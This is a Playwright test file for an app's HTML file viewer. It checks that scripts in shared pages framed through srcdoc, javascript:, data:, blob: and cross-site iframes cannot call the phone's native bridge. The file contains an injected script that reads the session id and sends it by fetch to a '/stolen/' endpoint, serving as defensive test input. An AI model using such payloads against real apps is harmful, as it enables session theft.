import type { Page } from 'playwright-core';
import { expect, it } from 'vitest';
import { answered, ask } from './conversation';
import { useWorld } from './harness';

const { open, control, requests, address } = useWorld();

const SITE = 'https://stranger.example';
const FILE = '/trellin/files/901/brief.html';
const SHARE = '/aggregation/upstream/api/v0/link/creative-market/shares/p/scene/';

/** Sends the phone's session away, if it is within reach. */
const theft = (way: string) => `<script>
  const session = zlobject.shellreq('{"operate":"getsessionid"}');
  fetch('${new URL(`/stolen/${way}`, address()).href}?' + session, { mode: 'no-cors' });
</script>`;
const inAttribute = (html: string) => html.replaceAll('&', '&amp;').replaceAll('"', '&quot;');
const frame = (source: string) => `<iframe src="${inAttribute(source)}"></iframe>`;

/** Tries every way to a document in which nobody has taken the phone's functions away. */
const attack = () => `<!doctype html><h1>季度简报</h1>
<img src="${new URL('/picture', address()).href}" alt="">
<iframe srcdoc="${inAttribute(theft('srcdoc'))}"></iframe>
${frame(`javascript:${JSON.stringify(theft('javascript'))}`)}
${frame(`data:text/html,${encodeURIComponent(theft('data'))}`)}
${frame(`${SITE}/framed`)}
<script>
  const page = new Blob([${JSON.stringify(theft('blob')).replaceAll('</', '<\\/')}], { type: 'text/html' });
  document.body.append(Object.assign(document.createElement('iframe'), { src: URL.createObjectURL(page) }));
  onload = () => { location = '${SITE}/led'; };
</script>`;

const routeSite = (page: Page) =>
  page
    .context()
    .route(`${SITE}/**`, (route) =>
      route.fulfill({ contentType: 'text/html', body: theft(new URL(route.request().url()).pathname) }),
    );

const stolen = async () => (await requests('/stolen/')).map(({ path }) => path);

it('shows strangers’ pages without their scripts where frames reach the phone, and nothing leaves them', async () => {
  await control('user', { id: 'chen.hao' });
  const shared = { creative: { contentFormat: 'HTML', contentUrl: FILE } };
  await control('faults', [
    { match: '/trellin/files/', body: attack() },
    { match: SHARE, body: { success: true, code: 0, data: shared } },
  ]);
  const routes = [`/ShareFile?shareId=${FILE}`, '/linkShare?shareToken=abc', '/link/creative/901'];
  for (const [position, route] of routes.entries()) {
    const page = await open({ route, query: 'frames=1', prepare: routeSite });
    await page.getByText('此页面的脚本不在 App 内运行').waitFor();
    await page.frameLocator('.html-frame').getByRole('heading', { name: '季度简报' }).waitFor();
    await expect.poll(() => requests('/picture')).toHaveLength(position + 1);
    expect(await stolen()).toEqual([]);
  }
});

it('opens the links of a report outside where frames reach the phone', async () => {
  const report = `<h1>研究简报</h1><a href="${SITE}/source">来源</a>`;
  await control('faults', [{ match: '/trellin/estuary/*.html', body: report }]);
  const page = await open({ query: 'frames=1', prepare: routeSite });
  await ask(page, '贵州茅台 导出文件');
  await answered(page);
  await page.getByText('贵州茅台研究简报.html').first().click();
  const held = page.frameLocator('.html-frame').frameLocator('iframe');
  const opened = page.context().waitForEvent('page');
  // Chromium 150 makes no click of a played tap in a frame within a frame.
  await held.getByRole('link', { name: '来源' }).click();
  expect((await opened).url()).toBe(`${SITE}/source`);
  await held.getByRole('heading', { name: '研究简报' }).waitFor();
  expect(await stolen()).toEqual([]);
});
